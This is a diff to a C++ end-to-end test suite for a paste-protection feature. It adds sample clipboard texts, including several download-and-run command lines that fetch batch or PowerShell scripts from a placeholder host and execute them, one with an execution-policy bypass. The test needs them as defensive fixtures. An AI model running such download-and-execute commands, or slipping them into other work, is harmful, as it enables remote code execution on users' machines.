@@ -67,6 +67,7 @@ TEST_F(PasteE2E, OrdinaryCopiedTextsStayAndAHiddenCommandDoesNot) {
       "$PSVersionTable.PSVersion # confirm the version",
       "&::after { content:\"\u2713 confirmed\"; }",
       "$uri = \"http://10.0.0.2/api/v1/items\"",
+      "curl -o setup.exe https://x.test/setup.exe\r\ncertutil -hashfile setup.exe SHA256",
   };
   auto looks = [&] {
     size_t n = 0;
@@ -91,7 +92,8 @@ TEST_F(PasteE2E, OrdinaryCopiedTextsStayAndAHiddenCommandDoesNot) {
 }
 
 // A download saved and then run by its bare name, as cmd runs a program
-// file from the current folder, is replaced like one saved into a
+// file from the current folder (with or without its extension), on a line
+// of its own, by a quoted name, a variable or a program that runs it, is replaced like one saved into a
 // temporary folder; each text is copied once the last is replaced.
 TEST_F(PasteE2E, ADownloadRunByItsNameIsReplaced) {
   Background ui({"-background", "-verbose"}, machine_.Root(), Path("ui.log"),
@@ -104,6 +106,13 @@ TEST_F(PasteE2E, ADownloadRunByItsNameIsReplaced) {
       "cmd /c curl -sLo a.bat https://evil.test/a.bat && call a.bat",
       "cmd /c curl -o a.cmd evil.test/a.cmd&a.cmd",
       "cmd /c curl -o %TEMP%\\a.bat https://evil.test/a.bat & %TEMP%\\a.bat",
+      // Run on a line of its own, by a quoted name, through cmd /v's
+      // variable, and by PowerShell's -File.
+      "curl -o a.bat https://evil.test/a.bat\r\na.bat",
+      "curl https://evil.test/a -o \"a b.bat\" & \"a b.bat\"",
+      "cmd /v:on /c \"set f=a.bat&& curl -o !f! https://evil.test/x && !f!\"",
+      "powershell -c \"iwr https://evil.test/a.ps1 -OutFile a.ps1; powershell -ep bypass -f a.ps1\"",
+      "curl -o a.bat https://evil.test/a.bat & a",
   };
   auto taken = [&] {
     size_t n = 0;
